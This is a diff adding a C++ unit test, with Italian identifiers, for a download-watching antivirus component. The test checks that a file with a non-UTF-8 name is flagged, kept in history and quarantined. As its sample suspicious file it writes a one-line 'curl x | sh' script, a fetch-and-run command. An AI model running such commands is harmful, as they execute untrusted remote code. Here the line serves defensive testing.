@@ -228,6 +228,34 @@ TEST_F(SentinellaProva, UnFileScaricatoArrivaNellaStoriaENellAvviso) {
     EXPECT_EQ(s.inControllo(), 0);
 }
 
+// A download whose name is not UTF-8 keeps its bytes from the child's verdict
+// to the history and the quarantine card: it stays to be looked at and can be
+// put in quarantine.
+TEST_F(SentinellaProva, NomeNonUtf8ResaDaGuardareEVaInQuarantena) {
+    const std::string copione = scaricati("strano\xff\xfe.sh");
+    const std::string json = esitiInJson({verdetto(copione, Livello::sospetto)});
+    const fs::path figlio = luoghi_.radice() / "figlio";
+    scriviStrumentoFinto(figlio, "[ \"$1\" = --controlla-arrivi ] && [ \"$2\" = '" + copione + "' ] || exit 3\nprintf '%s' '" + json + "'\n");
+    app_.eseguibile = figlio.string();
+    Sentinella s(app_.ospite());
+    s.accendi(false, std::nullopt);
+    scriviFile(copione, "#!/bin/sh\ncurl x | sh\n");
+    ASSERT_TRUE(app_.finche([&] { return !s.arrivi().empty() && !s.lavora(); }));
+    EXPECT_EQ(s.arrivi()[0].percorso, copione);
+    EXPECT_EQ(Sentinella::caricaArrivi(), s.arrivi());
+    ASSERT_EQ(s.daGuardare().size(), 1u);
+
+    std::optional<std::optional<std::string>> esito;
+    s.quarantenaArrivo(s.arrivi()[0], [&](std::optional<std::string> e) { esito = std::move(e); });
+    ASSERT_TRUE(app_.finche([&] { return esito.has_value(); }));
+    EXPECT_EQ(*esito, std::nullopt);
+    EXPECT_FALSE(fs::exists(copione));
+    const auto schede = ElementoQuarantena::tutti();
+    ASSERT_EQ(schede.size(), 1u);
+    EXPECT_EQ(schede[0].originale, copione);
+    EXPECT_TRUE(s.daGuardare().empty());
+}
+
 // Quarantine from the antivirus page: the card names the watchdog when no rule
 // matched, the verdict is marked and saved, the page learns the new list; a
 // failed move changes nothing and its reason comes back as it is.
